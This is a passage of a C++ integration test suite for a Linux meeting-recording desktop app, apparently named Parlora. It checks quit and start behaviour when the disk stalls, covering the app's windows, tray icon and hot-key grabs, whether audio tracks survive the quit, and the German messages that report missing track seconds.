    ASSERT_EQ(parlora.exitStatus(), QProcess::NormalExit) << "the program died of a signal\n" << log.toStdString();
    EXPECT_EQ(parlora.exitCode(), 1) << log.toStdString();
    EXPECT_TRUE(log.contains("Display: the X server has gone away")) << log.toStdString();
    EXPECT_TRUE(log.contains("Shut-down: stopping the recording")) << log.toStdString();
    const auto all = meetings();
    ASSERT_EQ(all.size(), 1u);
    EXPECT_NE(all.front().value("status", ""), "recording") << all.front().dump();
    for (const char* track : {"micAudioPath", "systemAudioPath"}) {
        SCOPED_TRACE(track);
        ASSERT_TRUE(all.front().contains(track)) << all.front().dump();
        const std::string path = all.front()[track].get<std::string>();
        EXPECT_TRUE(testsupport::isCompleteWav(path)) << log.toStdString();
        EXPECT_GT(wavSeconds(path), 1.5) << log.toStdString();
    }
}

// Where the X server shows window `id`: "x y width height".
QRect windowGeometry(const std::string& display, const std::string& id) {
    const std::string shape = testsupport::xdotool(display, "getwindowgeometry --shell " + id);
    std::map<std::string, int> values;
    std::istringstream lines(shape);
    for (std::string line; std::getline(lines, line);)
        if (const auto equals = line.find('='); equals != std::string::npos)
            values[line.substr(0, equals)] = std::atoi(line.substr(equals + 1).c_str());
    return QRect(values["X"], values["Y"], values["WIDTH"], values["HEIGHT"]);
}


// The X server's view of the program while it quits and starts: its windows, the tray icon it puts
// into a tray host of the test's (trayer), and the key grabs a second client can or cannot take.
struct QuitDesktop {
    testsupport::Xvfb x;
    std::optional<testsupport::ChildProcess> trayHost;
    std::string missing;

    // Starts trayer and waits until it owns the tray's selection, so the program puts an icon there.
    bool withTray() {
        if (QStandardPaths::findExecutable("trayer").isEmpty()) {
            missing = "trayer is not installed (scripts/setup installs it)";
            return false;
        }
        trayHost.emplace(std::vector<std::string>{"trayer", "--edge", "bottom", "--align", "right", "--widthtype",
                                                  "request", "--height", "32", "--SetDockType", "true"},
                         std::map<std::string, std::string>{{"DISPLAY", x.display()}});
        Display* display = XOpenDisplay(x.display().c_str());
        if (!display) {
            missing = "no connection to " + x.display();
            return false;
        }
        const Atom selection = XInternAtom(display, "_NET_SYSTEM_TRAY_S0", False);
        const bool owned = testsupport::waitFor([&] { return XGetSelectionOwner(display, selection) != None; }, 30s);
        XCloseDisplay(display);
        if (!owned) missing = "trayer did not take the tray's selection: " + trayHost->state();
        return owned;
    }

    // The windows of process `pid` the X server shows now (mapped and viewable): Qt names its process
    // on each window it makes, the tray icon's included.
    std::vector<std::string> windowsShown(qint64 pid) const {
        std::vector<std::string> ids;
        std::istringstream lines(testsupport::xdotool(x.display(), "search --onlyvisible --pid " + std::to_string(pid)));
        for (std::string id; std::getline(lines, id);)
            if (!id.empty()) ids.push_back(id);
        return ids;
    }
    // The windows of process `pid` shown in the tray: icon-sized ones.
    int trayIcons(qint64 pid) const {
        int icons = 0;
        for (const std::string& id : windowsShown(pid)) {
            const QRect shape = windowGeometry(x.display(), id);
            if (shape.width() <= 64 && shape.height() <= 64) ++icons;
        }
        return icons;
    }
    // `env` with the program's windows on this X server.
    QProcessEnvironment environment(QProcessEnvironment env) const {
        env.insert("QT_QPA_PLATFORM", "xcb");
        env.insert("DISPLAY", QString::fromStdString(x.display()));
        return env;
    }
    // Whether another X client can grab Ctrl+Shift+R, the record hot key, now.
    bool recordKeyIsFree() const {
        platform::X11HotKeys other([](std::uint32_t, std::uint32_t) {}, x.display());
        return other.grab("r", platform::X11HotKeys::control | platform::X11HotKeys::shift, 1) == platform::X11HotKeys::Grab::grabbed;
    }
    // The whole screen as a picture (xwd's dump, read here), null where xwd fails.
    QImage screenshot() const {
        const std::string dump = run("xwd -root -silent -display " + x.display());
        QImage image = xwdImage(dump);
        return image;
    }

    static std::string run(const std::string& command) {
        std::string output;
        if (FILE* pipe = ::popen((command + " 2>/dev/null").c_str(), "r")) {
            char buffer[4096];
            for (std::size_t n; (n = std::fread(buffer, 1, sizeof buffer, pipe)) > 0;) output.append(buffer, n);
            ::pclose(pipe);
        }
        return output;
    }
    // An XWD dump of a true-colour screen (Xvfb's 24 bits, in 3 or 4 bytes a pixel) as an image.
    static QImage xwdImage(const std::string& dump) {
        const auto* bytes = reinterpret_cast<const unsigned char*>(dump.data());
        const auto field = [&](int index) -> std::uint32_t {
            const auto* at = bytes + 4 * index;
            return std::uint32_t(at[0]) << 24 | std::uint32_t(at[1]) << 16 | std::uint32_t(at[2]) << 8 | at[3];
        };
        if (dump.size() < 100) return {};
        const std::uint32_t headerSize = field(0), width = field(4), height = field(5), byteOrder = field(7),
                            bitsPerPixel = field(11), bytesPerLine = field(12), colours = field(19);
        const std::size_t pixels = headerSize + 12u * colours;
        // Packed in 3 bytes on Xvfb, whose lines are longer than their pixels.
        const std::uint32_t pixelBytes = bitsPerPixel / 8;
        if (pixelBytes < 3 || pixelBytes > 4 || dump.size() < pixels + std::size_t(bytesPerLine) * height) return {};
        QImage image(int(width), int(height), QImage::Format_RGB32);
        for (std::uint32_t y = 0; y < height; ++y)
            for (std::uint32_t x = 0; x < width; ++x) {
                const unsigned char* p = bytes + pixels + std::size_t(y) * bytesPerLine + pixelBytes * x;
                std::uint32_t value = 0;
                for (std::uint32_t i = 0; i < pixelBytes; ++i)
                    value |= std::uint32_t(p[byteOrder == 0 ? i : pixelBytes - 1 - i]) << (8 * i);
                image.setPixel(int(x), int(y), 0xff000000u | (value & 0xffffffu));
            }
        return image;
    }
};

// Saves `shot` where PARLORA_TEST_SCREENSHOTS says, for a person to look at.
void keepScreenshot(const QImage& shot, const QString& name) {
    if (const QString folder = qEnvironmentVariable("PARLORA_TEST_SCREENSHOTS"); !folder.isEmpty() && !shot.isNull())
        shot.save(folder + "/" + name + ".png");
}

// The program's data on `slow` for `env`, with a meeting an earlier run left there while it
// recorded: the launch finishes it and writes it, and that write's sync holds the writer for as long
// as the disk's syncs take.
void leaveInterruptedMeetingOn(const testsupport::FuseHangingFolder& slow, QProcessEnvironment& env) {
    env.insert("XDG_DATA_HOME", QString::fromStdString(slow.folder().string()));
    const auto folder = slow.source() / "Parlora" / "Meetings";
    std::filesystem::create_directories(folder);
    const std::string id = "3F2504E0-4F89-11D3-9A0C-0305E82C3301";
    const nlohmann::json meeting{{"id", id},         {"title", "Abgebrochen"},
                                 {"date", "2026-12-01T10:00:00Z"}, {"duration", 60},
                                 {"status", "recording"}, {"participants", nlohmann::json::array()},
                                 {"highlights", nlohmann::json::array()}, {"tags", nlohmann::json::array()},
                                 {"chatMessages", nlohmann::json::array()}, {"agentQuestions", nlohmann::json::array()}};
    testsupport::writeFile(folder / (id + ".json"), meeting.dump());
}

// Whether the main thread of process `pid` has ended (the process ends with it unless a thread the
// kernel holds keeps it): its state is a zombie's, or the process is gone.
bool mainThreadEnded(qint64 pid) {
    std::ifstream in("/proc/" + std::to_string(pid) + "/stat");
    std::string stat;
    if (!std::getline(in, stat)) return true;
    const auto state = stat.rfind(") ");
    return state == std::string::npos || stat[state + 2] == 'Z' || stat[state + 2] == 'X';
}

// The tracks of the meetings whose audio folders are in `audio`.
std::vector<std::filesystem::path> trackFilesIn(const std::filesystem::path& audio) {
    std::vector<std::filesystem::path> files;
    std::error_code error;
    for (std::filesystem::directory_iterator it(audio, error), end; !error && it != end; it.increment(error))
        for (const char* name : {"mic.wav", "system.wav"}) files.push_back(it->path() / name);
    return files;
}

// The last run's quit left a meeting's new title in the spool, and the sync of that file hangs once the
// start's helper has put it in place (a disk that stopped answering syncs): the start comes up while
// the sync still hangs, with the title the last run gave, and its first press of the hot key records.
TEST_F(ParloraProgramTest, AStartComesUpAndRecordsWhileTheSyncOfWhatTheLastRunLeftStillHangs) {
    HeldEndRoad road;
    if (const std::string missing = prepare(road); !missing.empty()) SKIP_UNLESS_CI(missing);
    auto& [x, daemon, microphone, speakers, parlora, disk, env] = road;
    const std::string id = "5A0C5F51-2E2B-4A53-9D43-0D0B7C6F1E12";
    const auto none = nlohmann::json::array();
    const auto meeting = [&](const std::string& title) {
        return nlohmann::json{{"id", id},           {"title", title},        {"date", "2026-12-16T09:00:00Z"},
                              {"duration", 60.0},   {"participants", none},  {"highlights", none},
                              {"tags", none},       {"status", "completed"}, {"chatMessages", none},
                              {"agentQuestions", none}}
            .dump();
    };
    const auto source = disk.source() / "Parlora" / "Meetings" / (id + ".json");
    std::filesystem::create_directories(source.parent_path());
    testsupport::writeFile(source, meeting("Erster Titel"));
    const auto spool = platform::diskhelper::spoolFolder(env.value("XDG_RUNTIME_DIR").toStdString() + "/parlora-saving.lock");
    platform::diskhelper::spoolFile(spool, disk.folder() / "Parlora" / "Meetings" / (id + ".json"), meeting("Helfer Titel"), 0600,
                                    "meeting " + id, "meeting " + id);
    disk.holdSyncs(source);

    QString log;
    EXPECT_TRUE(launched(parlora, env, log)) << "the start waited for the sync\n" << log.toStdString();
    EXPECT_TRUE(disk.isSyncing(source)) << "the sync returned before the start came up: the case is not shown";
    EXPECT_EQ(nlohmann::json::parse(testsupport::readFile(source)).value("title", ""), "Helfer Titel");
    ASSERT_TRUE(testsupport::waitFor(
        [&] { return !testsupport::xdotool(x.display(), "search --onlyvisible --name '^Parlora$'").empty(); }, 10s))
        << log.toStdString();
    testsupport::xdotool(x.display(), "key ctrl+shift+r");
    const auto recording = [&] {
        std::error_code error;
        for (const auto& entry : std::filesystem::directory_iterator(source.parent_path(), error)) {
            const auto parsed = nlohmann::json::parse(testsupport::readFile(entry.path()), nullptr, false);
            if (entry.path().extension() == ".json" && parsed.is_object() && parsed.value("status", "") == "recording") return true;
        }
        return false;
    };
    EXPECT_TRUE(testsupport::waitFor(recording, 20s)) << "the first press of the hot key recorded nothing\n" << log.toStdString();
    EXPECT_TRUE(disk.isSyncing(source)) << "the sync returned before the recording began: the case is not shown";
    EXPECT_FALSE(log.contains("for a disk that did not take it")) << "the start wrote again what the helper holds\n"
                                                                   << log.toStdString();

    disk.releaseSyncs();
    EXPECT_TRUE(testsupport::waitFor([&] { return platform::diskhelper::readSpool(spool).empty(); }, 30s));
    programtest::signal(parlora, SIGTERM);
    ASSERT_TRUE(parlora.waitForFinished(30000));
    EXPECT_EQ(parlora.exitCode(), 0);
    EXPECT_EQ(nlohmann::json::parse(testsupport::readFile(source)).value("title", ""), "Helfer Titel");
}

struct HeldQuit {
    std::filesystem::path audio;
    std::chrono::steady_clock::time_point started, pressed;
    double pressToStop() const { return std::chrono::duration<double>(pressed - started).count(); }
    std::vector<std::filesystem::path> tracks() const { return trackFilesIn(audio); }
};

// Once the program's window is up, a recording started by the hot key; once both tracks are on the
// disk, the disk holds its writes, the hot key stops the recording 2 s later and the program is told to
// quit 0.3 s after that. The process ends without waiting for the disk, which lets the writes go 14 s
// after the stop's press.
void recordThenQuitWhileTheDiskHoldsTheEnd(QProcess& parlora, const testsupport::Xvfb& x,
                                           testsupport::FuseHangingFolder& disk, QString& log, HeldQuit& times) {
    ASSERT_TRUE(testsupport::waitFor(
        [&] { return !testsupport::xdotool(x.display(), "search --name '^Parlora$'").empty(); }, 10s))
        << log.toStdString();
    times.audio = disk.source() / "Parlora" / "Audio";
    times.started = std::chrono::steady_clock::now();
    testsupport::xdotool(x.display(), "key ctrl+shift+r");
    ASSERT_TRUE(testsupport::waitFor(
        [&] {
            const auto files = times.tracks();
            return files.size() == 2 && std::all_of(files.begin(), files.end(), [](const auto& file) {
                       std::error_code error;
                       return std::filesystem::file_size(file, error) > 16000 && !error;
                   });
        },
        20s))
        << log.toStdString();
    disk.holdWrites();
    std::this_thread::sleep_for(2s);
    times.pressed = std::chrono::steady_clock::now();
    testsupport::xdotool(x.display(), "key ctrl+shift+r");
    std::this_thread::sleep_for(300ms);
    programtest::signal(parlora, SIGTERM);
    EXPECT_TRUE(testsupport::waitFor([&] { return mainThreadEnded(parlora.processId()); }, 10s));
    std::this_thread::sleep_until(times.pressed + 14s);
    disk.takeWrites();
    ASSERT_TRUE(parlora.waitForFinished(30000));
    log += QString::fromUtf8(parlora.readAllStandardError());
}

// The meeting in `folder` that a start has finished (completed, or failed), once one is; none
// within `within`.
std::optional<nlohmann::json> finishedMeeting(const std::filesystem::path& folder, std::chrono::milliseconds within) {
    std::optional<nlohmann::json> meeting;
    testsupport::waitFor(
        [&] {
            std::error_code error;
            for (std::filesystem::directory_iterator it(folder, error), end; !error && it != end; it.increment(error)) {
                if (it->path().extension() != ".json") continue;
                const auto document = nlohmann::json::parse(testsupport::readFile(it->path()), nullptr, false);
                const std::string status = document.is_object() ? document.value("status", "") : "";
                if (status == "completed" || status == "failed") meeting = document;
            }
            return meeting.has_value();
        },
        within);
    return meeting;
}

void ParloraProgramTest::startAgainUntilFinished(const QProcessEnvironment& env,
                                                 const std::filesystem::path& meetingsFolder, QString& log,
                                                 std::optional<nlohmann::json>& meeting) {
    QProcess next;
    ASSERT_TRUE(launched(next, env, log)) << log.toStdString();
    meeting = finishedMeeting(meetingsFolder, 60s);
    programtest::signal(next, SIGTERM);
    ASSERT_TRUE(next.waitForFinished(30000));
    log += QString::fromUtf8(next.readAllStandardError());
    ASSERT_TRUE(meeting) << log.toStdString();
}

// The share of `area` in `shot` that is dark (the program's background) and the number of light
// pixels in it (its text).
std::pair<double, int> darkShareAndLightPixels(const QImage& shot, const QRect& area) {
    const QRect inside = area.intersected(shot.rect());
    if (inside.isEmpty()) return {0.0, 0};
    int dark = 0, light = 0;
    for (int y = inside.top(); y <= inside.bottom(); ++y)
        for (int x = inside.left(); x <= inside.right(); ++x) {
            const QColor pixel = shot.pixelColor(x, y);
            const int luminance = (299 * pixel.red() + 587 * pixel.green() + 114 * pixel.blue()) / 1000;
            if (luminance < 60) ++dark;
            if (luminance > 170) ++light;
        }
    return {double(dark) / (inside.width() * inside.height()), light};
}

// A quit right after a stop while the disk holds the tracks' writes for 14 s: the process ends, and
// once the disk takes writes each track holds the whole recording, with a header that states all of
// it; what the quit still held in memory went to the disk helper, which outlived the process.
TEST_F(ParloraProgramTest, AQuitRightAfterAStopWhileTheDiskHoldsTheTracksLosesNoneOfThem) {
    HeldEndRoad road;
    if (const std::string missing = prepare(road); !missing.empty()) SKIP_UNLESS_CI(missing);
    auto& [x, daemon, microphone, speakers, parlora, disk, env] = road;
    QString log;
    ASSERT_TRUE(launched(parlora, env, log)) << log.toStdString();
    HeldQuit quit;
    recordThenQuitWhileTheDiskHoldsTheEnd(parlora, x, disk, log, quit);
    if (HasFatalFailure()) return;
    EXPECT_TRUE(log.contains("handed to the disk helper")) << log.toStdString();

    const double pressToStop = quit.pressToStop();
    for (const auto& file : quit.tracks()) {
        SCOPED_TRACE(file.filename().string());
        // The helper writes once the disk lets it, on its own time.
        std::vector<float> samples;
        std::uint32_t stated = 0;
        const bool whole = testsupport::waitFor(
            [&] {
                samples = trackSamples(file.string());
                const std::string header = testsupport::readFile(file).substr(0, 44);
                if (header.size() < 44) return false;
                std::memcpy(&stated, header.data() + 40, 4);
                return stated == 2 * samples.size() && double(samples.size()) / 16000.0 >= pressToStop - 0.2;
            },
            30s);
        EXPECT_TRUE(whole) << "the track holds " << double(samples.size()) / 16000.0 << " s, its header states "
                           << stated / 2 / 16000.0 << " s, of " << pressToStop << "\n" << log.toStdString();
        EXPECT_LE(double(samples.size()) / 16000.0, pressToStop + 0.2);
    }
    // What the helper was given reached the tracks: the next start finds nothing missing at their ends.
    QString nextLog;
    std::optional<nlohmann::json> meeting;
    startAgainUntilFinished(env, disk.source() / "Parlora" / "Meetings", nextLog, meeting);
    if (HasFatalFailure()) return;
    EXPECT_TRUE(nextLog.contains("recorded before the quit")) << "the tracks' ends were not compared\n" << nextLog.toStdString();
    EXPECT_FALSE(meeting->contains("micMissingSeconds") || meeting->contains("systemMissingSeconds")) << meeting->dump(2);
    EXPECT_EQ(meeting->value("errorMessage", "").find("Am Ende der"), std::string::npos) << meeting->dump(2);
    for (const QString& line : nextLog.split('\n'))
        if (line.contains("recorded before the quit")) std::cout << line.toStdString() << "\n";
}

// The same quit with no disk helper to take what waits: the tracks' ends the quit still held are lost
// with the process, and the next start says in the meeting how many seconds of which track are
// missing, as many as the track lacks of the press to the stop.
TEST_F(ParloraProgramTest, ATrackEndTheQuitCouldHandToNoDiskHelperIsSaidMissingInTheMeetingAfterTheNextStart) {
    HeldEndRoad road;
    if (const std::string missing = prepare(road); !missing.empty()) SKIP_UNLESS_CI(missing);
    auto& [x, daemon, microphone, speakers, parlora, disk, env] = road;
    // The helper's one place covered by an empty folder, in a mount namespace of the program's own.
    const std::filesystem::path helper = testsupport::binaryDir() / "platform" / "foundation" / "parlora-disk-helper";
    parlora.setProcessEnvironment(env);
    parlora.start("unshare", {"--mount", "--propagation", "private", "sh", "-c",
                              "mount -t tmpfs none \"$(dirname \"$0\")\" && exec \"$1\"",
                              QString::fromStdString(helper.string()), program});
    QString log;
    const bool up = parlora.waitForStarted(5000) && waitForLine(parlora, log, "Launch: calendar", 30s);
    if (!up && (log.contains("unshare:") || log.contains("mount:"))) SKIP_UNLESS_CI("no mount namespace here: " << log.toStdString());
    ASSERT_TRUE(up) << log.toStdString();
    HeldQuit quit;
    recordThenQuitWhileTheDiskHoldsTheEnd(parlora, x, disk, log, quit);
    if (HasFatalFailure()) return;
    EXPECT_TRUE(log.contains("cannot be run")) << "a helper ran\n" << log.toStdString();
    EXPECT_FALSE(log.contains("handed to the disk helper")) << log.toStdString();
    EXPECT_TRUE(log.contains("still wait in memory for the disk and are lost with the process")) << log.toStdString();

    // What each track lacks of the press to the stop, as the disk holds it now the process has ended.
    const double pressToStop = quit.pressToStop();
    std::map<std::string, double> lacking;
    for (const auto& file : quit.tracks())
        lacking[file.filename().string()] = pressToStop - double(trackSamples(file.string()).size()) / 16000.0;
    ASSERT_EQ(lacking.size(), 2u);
    EXPECT_GT(std::max(lacking["mic.wav"], lacking["system.wav"]), 0.3) << "the disk held nothing of the tracks' ends";

    QString nextLog;
    std::optional<nlohmann::json> meeting;
    startAgainUntilFinished(env, disk.source() / "Parlora" / "Meetings", nextLog, meeting);
    if (HasFatalFailure()) return;
    // To the tenth, as the detail view shows it: "2,4 Sekunden".
    const auto tenths = [](double seconds) {
        char text[32];
        std::snprintf(text, sizeof text, "%.1f", seconds);
        std::string said = text;
        std::replace(said.begin(), said.end(), '.', ',');
        return said + " Sekunden";
    };
    std::vector<std::string> said;
    for (const auto& [file, key, track] : {std::tuple{"mic.wav", "micMissingSeconds", "Mikrofon-Spur"},
                                           std::tuple{"system.wav", "systemMissingSeconds", "System-Audio-Spur"}}) {
        SCOPED_TRACE(file);
        const double missing = meeting->value(key, 0.0);
        EXPECT_NEAR(missing, std::max(lacking[file], 0.0), 0.2) << meeting->dump(2) << "\n" << nextLog.toStdString();
        if (missing > 0) said.push_back(std::string(track) + (said.empty() ? " fehlen " : " ") + tenths(missing));
    }
    ASSERT_FALSE(said.empty()) << meeting->dump(2);
    const std::string note = "Aufnahme: Am Ende der " + said[0] + (said.size() > 1 ? ", am Ende der " + said[1] : "")
                             + ". Sie waren noch nicht auf dem Datenträger, als Parlora beendet wurde.";
    EXPECT_TRUE(meeting->value("errorMessage", "").starts_with(note)) << meeting->dump(2);
    std::cout << "the tracks lacked " << lacking["mic.wav"] << " / " << lacking["system.wav"] << " s of "
              << pressToStop << " s; the meeting says: " << meeting->value("errorMessage", "") << "\n";
}

TEST_F(ParloraProgramTest, AQuitThatWaitsForTheDiskLeavesTheScreenTheTrayAndTheHotKeysAtOnce) {
    QuitDesktop desktop;
    if (!desktop.x.available()) SKIP_UNLESS_CI(desktop.x.reason());
    if (!desktop.withTray()) SKIP_UNLESS_CI(desktop.missing);
    // Declared before the disk: at the end the disk goes first, and with it the sync that holds it.
    QProcess parlora;
    // The disk's syncs outlast the quit by far: the launch's write of a left meeting is in one when
    // the quit comes, and the process is held until the disk goes at the end of the test.
    std::optional<testsupport::FuseHangingFolder> slow(std::in_place, testsupport::toolPath("hung_folder"), 120s);
    if (!slow->available()) SKIP_UNLESS_CI(slow->reason());
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    QProcessEnvironment env = desktop.environment(environment());
    leaveInterruptedMeetingOn(*slow, env);

    QString log;
    ASSERT_TRUE(launched(parlora, env, log)) << log.toStdString();
    const qint64 pid = parlora.processId();
    // All that must go is there: the main window, the tray icon, the grab of the record key.
    ASSERT_TRUE(testsupport::waitFor([&] { return desktop.trayIcons(pid) == 1 && desktop.windowsShown(pid).size() >= 2; }, 30s))
        << desktop.trayIcons(pid) << " tray icons, " << desktop.windowsShown(pid).size() << " windows\n" << log.toStdString();
    ASSERT_FALSE(desktop.recordKeyIsFree()) << "the program does not hold its record key\n" << log.toStdString();
    ASSERT_TRUE(testsupport::waitFor([&] { return slow->syncsBegun() > slow->syncsDone(); }, 30s))
        << "no sync under way\n" << log.toStdString();

    keepScreenshot(desktop.screenshot(), QStringLiteral("quit-on-a-slow-disk-before"));
    QElapsedTimer sinceQuit;
    sinceQuit.start();
    programtest::signal(parlora, SIGTERM);
    // Looked at in this order: the screen and the key first, then whether the quit still ran.
    bool left = false, whileQuitting = false;
    testsupport::waitFor([&] {
        left = desktop.windowsShown(pid).empty() && desktop.trayIcons(pid) == 0 && desktop.recordKeyIsFree();
        whileQuitting = !mainThreadEnded(pid);
        return left || !whileQuitting;
    }, 60s);
    const qint64 leftAfterMs = sinceQuit.elapsed();
    keepScreenshot(desktop.screenshot(), QStringLiteral("quit-on-a-slow-disk-left"));
    parlora.waitForReadyRead(0);
    log += QString::fromUtf8(parlora.readAllStandardError());
    EXPECT_TRUE(left && whileQuitting) << "windows " << desktop.windowsShown(pid).size() << ", tray icons "
                                       << desktop.trayIcons(pid) << ", record key free " << desktop.recordKeyIsFree()
                                       << ", the quit " << (mainThreadEnded(pid) ? "has ended" : "still runs") << " after "
                                       << leftAfterMs << " ms\n" << log.toStdString();
    // The quit itself went on for long after: the screen was left at its first moment, not at its end.
    EXPECT_TRUE(testsupport::waitFor([&] { return mainThreadEnded(pid); }, 60s)) << "the quit never ended";
    std::cout << "the program left the screen " << leftAfterMs << " ms after the quit began, which ended after "
              << sinceQuit.elapsed() << " ms\n";

    slow.reset();
    ASSERT_TRUE(parlora.waitForFinished(30000));
    log += QString::fromUtf8(parlora.readAllStandardError());
    EXPECT_FALSE(log.contains("QML")) << "QML warnings:\n" << log.toStdString();
}

TEST_F(ParloraProgramTest, AStartWhileTheLastRunStillEndsWaitsInAWindowOfItsOwnAndThenComesUp) {
    QuitDesktop desktop;
    if (!desktop.x.available()) SKIP_UNLESS_CI(desktop.x.reason());
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    const QProcessEnvironment env = desktop.environment(environment());
    const auto runtime = temp_ / "runtime";

    // What the last run still holds: its instance lock with a socket that never answers, the saving
    // lock of its files, or both; the start waits for each. Where both are held the lock goes first.
    struct Held {
        const char* name;
        bool instance;
        bool saving;
    } cases[] = {{"lock-socket-and-saving", true, true}, {"saving", false, true}, {"lock-and-socket", true, false}};
    for (const Held& held : cases) {
        SCOPED_TRACE(held.name);
        QLockFile lock(QString::fromStdString((runtime / "parlora.lock").string()));
        std::optional<testsupport::SilentSocket> socket;
        if (held.instance) {
            ASSERT_TRUE(lock.tryLock(0));
            socket.emplace(runtime / "parlora.socket");
            ASSERT_TRUE(socket->listening());
        }
        int saving = -1;
        if (held.saving) {
            saving = ::open((runtime / "parlora-saving.lock").c_str(), O_RDWR | O_CREAT | O_CLOEXEC, 0600);
            ASSERT_EQ(::flock(saving, LOCK_EX), 0);
        }

        QProcess parlora;
        parlora.setProcessEnvironment(env);
        parlora.start(program, {});
        ASSERT_TRUE(parlora.waitForStarted(5000));
        QString log;
        ASSERT_TRUE(waitForLine(parlora, log, "Start: waits for the last run to end", 30s)) << log.toStdString();
        const qint64 pid = parlora.processId();
        std::vector<std::string> shown;
        ASSERT_TRUE(testsupport::waitFor([&] { return (shown = desktop.windowsShown(pid)).size() == 1; }, 30s))
            << shown.size() << " windows\n" << log.toStdString();
        // The small window in the program's dark look, with its text drawn in light letters.
        const QRect waiting = windowGeometry(desktop.x.display(), shown.front());
        EXPECT_EQ(waiting.width(), 440) << log.toStdString();
        EXPECT_LT(waiting.height(), 400) << log.toStdString();
        std::pair<double, int> look;
        QImage shot;
        testsupport::waitFor([&] {
            shot = desktop.screenshot();
            look = darkShareAndLightPixels(shot, waiting);
            return look.first > 0.7 && look.second > 200;
        }, 20s);
        keepScreenshot(shot, QStringLiteral("last-run-wait-%1").arg(held.name));
        EXPECT_GT(look.first, 0.7) << "not the dark look: the window at " << waiting.x() << "," << waiting.y() << " "
                                   << waiting.width() << "x" << waiting.height() << " on a screen of "
                                   << shot.width() << "x" << shot.height();
        EXPECT_GT(look.second, 200) << "no text drawn";
        EXPECT_FALSE(log.contains("Window: ")) << log.toStdString();

        if (held.instance && held.saving) {
            socket.reset();
            lock.unlock();
            // The start takes the lock, and still waits for the last run's files.
            ASSERT_TRUE(testsupport::waitFor([&] {
                std::ifstream in(runtime / "parlora.lock");
                std::string owner;
                return std::getline(in, owner) && owner == std::to_string(pid);
            }, 20s)) << log.toStdString();
            EXPECT_FALSE(waitForLine(parlora, log, "Window: ", 2s)) << log.toStdString();
            EXPECT_EQ(desktop.windowsShown(pid).size(), 1U);
        }
        socket.reset();
        lock.unlock();
        if (saving >= 0) ::close(saving);

        // The main window takes the waiting window's place.
        ASSERT_TRUE(waitForLine(parlora, log, "Launch: calendar", 30s)) << log.toStdString();
        QRect main;
        EXPECT_TRUE(testsupport::waitFor([&] {
            shown = desktop.windowsShown(pid);
            main = shown.size() == 1 ? windowGeometry(desktop.x.display(), shown.front()) : QRect();
            return main.width() >= 980;
        }, 30s)) << shown.size() << " windows\n" << log.toStdString();
        keepScreenshot(desktop.screenshot(), QStringLiteral("last-run-ended-%1").arg(held.name));
        programtest::signal(parlora, SIGTERM);
        ASSERT_TRUE(parlora.waitForFinished(30000));
        log += QString::fromUtf8(parlora.readAllStandardError());
        EXPECT_EQ(parlora.exitCode(), 0) << log.toStdString();
        EXPECT_FALSE(log.contains("already running")) << log.toStdString();
        EXPECT_FALSE(log.contains("QML")) << "QML warnings:\n" << log.toStdString();
    }
}

// A folder where the lock file goes (left by hand, or by a program of someone else's): the start cannot
// come up, and says why in a window in the program's dark look, naming the file, since a start from
// the desktop shows no standard error. Closing the window ends the start.
TEST_F(ParloraProgramTest, AStartThatCannotTakeItsLockSaysWhyInAWindow) {
    QuitDesktop desktop;
    if (!desktop.x.available()) SKIP_UNLESS_CI(desktop.x.reason());
    const QProcessEnvironment env = desktop.environment(environment());
    const auto runtime = temp_ / "runtime";
    std::filesystem::create_directories(runtime / "parlora.lock");

    QProcess parlora;
    parlora.setProcessEnvironment(env);
    parlora.start(program, {});
    ASSERT_TRUE(parlora.waitForStarted(5000));
    QString log;
    ASSERT_TRUE(waitForLine(parlora, log, "Start: a window says why the start fails", 30s)) << log.toStdString();
    const qint64 pid = parlora.processId();
    std::vector<std::string> shown;
    ASSERT_TRUE(testsupport::waitFor([&] { return (shown = desktop.windowsShown(pid)).size() == 1; }, 30s))
        << shown.size() << " windows\n" << log.toStdString();
    const QRect window = windowGeometry(desktop.x.display(), shown.front());
    EXPECT_EQ(window.width(), 460) << log.toStdString();
    EXPECT_LT(window.height(), 400) << log.toStdString();
    std::pair<double, int> look;
    QImage shot;
    testsupport::waitFor([&] {
        shot = desktop.screenshot();
        look = darkShareAndLightPixels(shot, window);
        return look.first > 0.6 && look.second > 400;
    }, 20s);
    keepScreenshot(shot, QStringLiteral("start-failed-folder-at-the-lock"));
    EXPECT_GT(look.first, 0.6) << "not the dark look";
    EXPECT_GT(look.second, 400) << "no text drawn";
    EXPECT_FALSE(parlora.waitForFinished(500)) << "the start ended before the window was read\n" << log.toStdString();

    // Escape, as in every window of the program, closes it; the start ends then.
    testsupport::xdotool(desktop.x.display(), "windowfocus --sync " + shown.front() + " key Escape");
    ASSERT_TRUE(parlora.waitForFinished(15000)) << log.toStdString();
    log += QString::fromUtf8(parlora.readAllStandardError());
    EXPECT_EQ(parlora.exitStatus(), QProcess::NormalExit) << log.toStdString();
    EXPECT_EQ(parlora.exitCode(), 1) << log.toStdString();
    EXPECT_TRUE(log.contains(QString::fromStdString((runtime / "parlora.lock").string()) + " is not a lock file")) << log.toStdString();
    EXPECT_FALSE(log.contains("QML")) << "QML warnings:\n" << log.toStdString();
}

// The quit's thread is held in a line of its log (the reader of its standard error has stalled), and
// a write the disk does not take holds the process long after its end (a thread in it cannot leave
// the kernel): the exit watchdog ends it, and a start right after comes up with its window while the
// old process still waits for the disk.
TEST_F(ParloraProgramTest, AStartRightAfterTheExitWatchdogEndedAQuitComesUp) {
    QuitDesktop desktop;
    if (!desktop.x.available()) SKIP_UNLESS_CI(desktop.x.reason());
    // Declared before the disk: at the end the disk goes first, and with it the sync that holds it.
    QProcess last;
    std::optional<testsupport::FuseHangingFolder> slow(std::in_place, testsupport::toolPath("hung_folder"), 120s);
    if (!slow->available()) SKIP_UNLESS_CI(slow->reason());
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    QProcessEnvironment env = desktop.environment(environment());
    leaveInterruptedMeetingOn(*slow, env);
    // The launch's write of the left meeting stays in the kernel until the end of the test.
    slow->holdWrites();

    // The last run's standard error is a pipe of the test's, which stops reading at the quit.
    int errors[2];
    ASSERT_EQ(::pipe2(errors, O_CLOEXEC), 0);
    last.setProcessEnvironment(env);
    last.setStandardErrorFile(QProcess::nullDevice());
    last.setChildProcessModifier([out = errors[1]] { ::dup2(out, STDERR_FILENO); });
    last.start(program, {});
    ASSERT_TRUE(last.waitForStarted(5000));
    std::string log;
    const auto readUntil = [&](const std::string& text, std::chrono::milliseconds limit) {
